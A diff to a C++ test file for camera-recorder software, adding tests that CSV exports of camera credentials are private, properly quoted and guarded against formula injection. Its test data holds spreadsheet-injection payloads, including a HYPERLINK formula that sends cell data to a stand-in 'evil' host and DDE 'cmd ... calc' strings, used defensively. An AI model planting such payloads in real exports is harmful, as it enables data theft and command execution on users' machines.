@@ -6,6 +6,7 @@
 #include "DigitalChannelSettings/digitsearchdevicelist.h"
 #include "Languages/Languages.h"
 #include "SettingsController/SettingsController.h"
+#include "Utils/Csv.h"
 #include "Utils/DeviceSettings.h"
 #include "Utils/Utils.h"
 #include "cloud_vsdk_fixture.h"
@@ -35,7 +36,10 @@
 #include <gtest/gtest.h>
 
 #include <atomic>
+#include <cstring>
 #include <functional>
+
+#include <sys/stat.h>
 
 namespace {
 
@@ -467,6 +471,20 @@ TEST_F(AutoIpTest, NoRouteOrNoHostNumbersOrARouteOfAnotherEntryEndWithoutPinging
 
 // --- cameras of a recorder --------------------------------------------------------------
 
+// The file as Python's csv module reads it, one JSON array of rows.
+json readCsv(const QString &path) {
+    QProcess py;
+    py.start(QStringLiteral("python3"),
+             {"-c", "import csv,json,sys\n"
+                    "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
+                    "    print(json.dumps(list(csv.reader(f, delimiter=';'))))",
+              path});
+    if (!py.waitForFinished(10000))
+        return json();
+    return json::parse(py.readAllStandardOutput().toStdString(), nullptr, false);
+}
+
+
 class CameraListTest : public CloudVsdkTest {
 protected:
     void SetUp() override {
@@ -518,19 +536,6 @@ protected:
         list.waitForJobs();
         QTest::qWait(30);
     }
-    // The file as Python's csv module reads it, one JSON array of rows.
-    static json readCsv(const QString &path) {
-        QProcess py;
-        py.start(QStringLiteral("python3"),
-                 {"-c", "import csv,json,sys\n"
-                        "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
-                        "    print(json.dumps(list(csv.reader(f, delimiter=';'))))",
-                  path});
-        if (!py.waitForFinished(10000))
-            return json();
-        return json::parse(py.readAllStandardOutput().toStdString(), nullptr, false);
-    }
-
     VSDK_LoginId id = 0;
     test_ui::FakeUiChannel fakeUi;
     DigitalChannelConnectList list{[this] { return id; }, fakeUi};
@@ -627,6 +632,171 @@ TEST_F(CameraListTest, FailingRecorderCallsGiveAnEmptyListAnEmptyFileAndTheReadE
     QTemporaryDir dir;
     ASSERT_TRUE(list.exportCSV(dir.filePath("empty.csv")));
     EXPECT_EQ(QFileInfo(dir.filePath("empty.csv")).size(), 0);
+}
+
+// A recorder's camera credentials are outside text: the export is private (also over a
+// file others could read), quoted, its formulas inert, and reads back as the list holds it.
+TEST_F(CameraListTest, ExportOfHostileCredentialsIsPrivateQuotedInertAndReadsBack) {
+    const char *names[] = {"=HYPERLINK(\"http://evil/?\"&D1;\"open\")", "+cmd|' /C calc'!A0", "a;b\nc"};
+    const char *passwords[] = {"-1+1", "@SUM(1)", "pw \"quoted\";'x"};
+    VSDK_DigitalChannelDecorderConfig config;
+    json probes = json::object();
+    for (int i = 0; i < 3; ++i) {
+        const std::string mac = "00:AA:00:00:00:1" + std::to_string(i);
+        VSDK_DigitalChannelEntry e = entry(true, {192, 168, 1, uint8_t(21 + i)}, 0, 0, i, mac);
+        e.userName = names[i];
+        e.password = passwords[i];
+        config.channels.push_back(e);
+        probes[hwid(mac.c_str())] = probe(2, "A1", "2022-01-10");
+    }
+    TestDevices::setDigitalSearch({});
+    TestDevices::setDigitalChannels(config);
+    control({{"probes", probes}, {"firmware_by_code", {{"U.7.B.A1.C.M2.S.S3", latest("2022-01-10")}}}});
+    Ui ui(fakeUi.emitted());
+    refresh();
+    ASSERT_EQ(list.rowCount(), 3);
+
+    QTemporaryDir dir;
+    const QString path = dir.filePath("cameras.csv");
+    QFile old(path);
+    ASSERT_TRUE(old.open(QIODevice::WriteOnly));
+    old.write("an older export, longer than the new one will be ............................");
+    old.close();
+    ASSERT_TRUE(old.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup | QFile::ReadOther));
+    ASSERT_TRUE(list.exportCSV(path));
+    struct stat st {};
+    ASSERT_EQ(::stat(QFile::encodeName(path).constData(), &st), 0);
+    EXPECT_EQ(st.st_mode & 07777, 0600u);
+    QFile f(path);
+    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
+    const QByteArray bytes = f.readAll();
+
+    // As a spreadsheet's reader sees it: six fields a row, each formula behind its guard.
+    const json python = readCsv(path);
+    ASSERT_TRUE(python.is_array() && python.size() == 3u) << python.dump();
+    std::vector<QStringList> rows;
+    QString error;
+    ASSERT_TRUE(Csv::parse(bytes, rows, &error)) << error.toStdString();
+    ASSERT_EQ(rows.size(), 3u);
+    for (int i = 0; i < 3; ++i) {
+        ASSERT_EQ(python[i].size(), 6u) << python.dump();
+        for (const json &cell : python[i]) {
+            const std::string text = cell.get<std::string>();
+            EXPECT_TRUE(text.empty() || !strchr("=+-@\t\r", text[0])) << text;
+        }
+        // The rows follow the list: the export's own reader gives back what it holds.
+        EXPECT_EQ(rows[i].size(), 6);
+        EXPECT_EQ(rows[i].value(2), list.getLogin(i)) << i;
+        EXPECT_EQ(rows[i].value(3), list.getPassword(i)) << i;
+        EXPECT_EQ(rows[i].value(0), list.items()[size_t(i)].ipAdress);
+    }
+    QStringList logins;
+    for (int i = 0; i < 3; ++i)
+        logins << list.getLogin(i);
+    logins.sort();
+    QStringList expected{names[0], names[1], QString::fromUtf8(names[2])};
+    expected.sort();
+    EXPECT_EQ(logins, expected);
+}
+
+// Texts a recorder may hold in a camera's user name or password, as the export writes
+// them; guarded: a leading ' keeps a spreadsheet from running the text.
+struct CsvCase {
+    const char *text, *written;
+    bool guarded;
+};
+const CsvCase kCsvCases[] = {
+    {"plain", "plain", false},
+    {"", "", false},
+    {"=HYPERLINK(\"http://x/?\"&A1;\"go\")", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1;\"\"go\"\")\"", true},
+    {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0", true},
+    {"+1+2", "'+1+2", true},
+    {"-2+3", "'-2+3", true},
+    {"@SUM(A1)", "'@SUM(A1)", true},
+    {"\t=1", "'\t=1", true},
+    {"\r=1", "\"'\r=1\"", true},
+    {"'=1", "''=1", true},
+    {"'", "''", true},
+    {"'plain", "''plain", true},
+    {"it's", "it's", false},
+    {"a=b", "a=b", false},
+    {"a;b", "\"a;b\"", false},
+    {"say \"hi\"", "\"say \"\"hi\"\"\"", false},
+    {"two\nlines", "\"two\nlines\"", false},
+    {"crlf\r\n", "\"crlf\r\n\"", false},
+    {"K\xc3\xa4mera-\xe2\x82\xac", "K\xc3\xa4mera-\xe2\x82\xac", false},
+};
+
+// Each field as RFC 4180 quotes it (Python's csv module reads what was written), formula
+// texts guarded, and our reader gives back every text unchanged.
+TEST(CsvFields, QuotedFormulasGuardedAndReadBackUnchanged) {
+    std::vector<QStringList> table;
+    QStringList all;
+    for (const CsvCase &c : kCsvCases) {
+        const QString text = QString::fromUtf8(c.text);
+        EXPECT_EQ(Csv::field(text), QString::fromUtf8(c.written)) << c.text;
+        table.push_back({text, QStringLiteral("x")});
+        all << text;
+    }
+    table.push_back(all);
+    table.push_back({QString()}); // a line of one empty field, last
+    QStringList lines;
+    for (const QStringList &row : table)
+        lines << Csv::line(row);
+    QTemporaryDir dir;
+    const QString path = dir.filePath("table.csv");
+    QFile f(path);
+    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+    f.write(lines.join('\n').toUtf8());
+    f.close();
+
+    const json python = readCsv(path);
+    ASSERT_TRUE(python.is_array() && python.size() == table.size()) << python.dump();
+    for (size_t i = 0; i < std::size(kCsvCases); ++i) {
+        const std::string shown = std::string(kCsvCases[i].guarded ? "'" : "") + kCsvCases[i].text;
+        EXPECT_EQ(python[i], json::array({shown, "x"})) << kCsvCases[i].text;
+        EXPECT_EQ(python[std::size(kCsvCases)][i], shown);
+    }
+    std::vector<QStringList> read;
+    QString error;
+    ASSERT_TRUE(Csv::parse(lines.join('\n').toUtf8(), read, &error)) << error.toStdString();
+    EXPECT_EQ(read, table);
+    // A line break after the last line and CR LF line ends read the same.
+    ASSERT_TRUE(Csv::parse((lines.join("\r\n") + "\r\n").toUtf8(), read, &error)) << error.toStdString();
+    EXPECT_EQ(read, table);
+}
+
+TEST(CsvFields, MalformedOrOversizedTablesAreRefused) {
+    Csv::Limits small;
+    small.maxRows = 2;
+    small.maxFields = 3;
+    small.maxFieldBytes = 8;
+    const struct {
+        QByteArray text;
+        bool ok;
+        size_t rows;
+    } cases[] = {
+        {"", true, 0},
+        {"\"\"", true, 1},
+        {"a;b;c\nd", true, 2},
+        {"12345678;\"1234\"\"567\"", true, 1},
+        {"\"open", false, 0},
+        {"\"a\"b", false, 0},
+        {"a\"b", false, 0},
+        {"a\rb", false, 0},
+        {"a\nb\nc", false, 2},                // rows
+        {"a;b;c;d", false, 0},                // fields
+        {"123456789", false, 0},              // field bytes, unquoted
+        {"\"12345678\"\"\"", false, 0},       // and quoted
+        {QByteArray(1 << 20, '"'), false, 0}, // a quote run costs no more than its bound
+    };
+    for (const auto &c : cases) {
+        std::vector<QStringList> rows;
+        QString error;
+        EXPECT_EQ(Csv::parse(c.text, rows, &error, small), c.ok) << c.text.left(40).toStdString();
+        EXPECT_EQ(rows.size(), c.rows) << c.text.left(40).toStdString();
+        EXPECT_EQ(error.isEmpty(), c.ok) << error.toStdString();
+    }
 }
 
 TEST(FirmwareDates, NotOlderThanTheNewestCountsAsActual) {
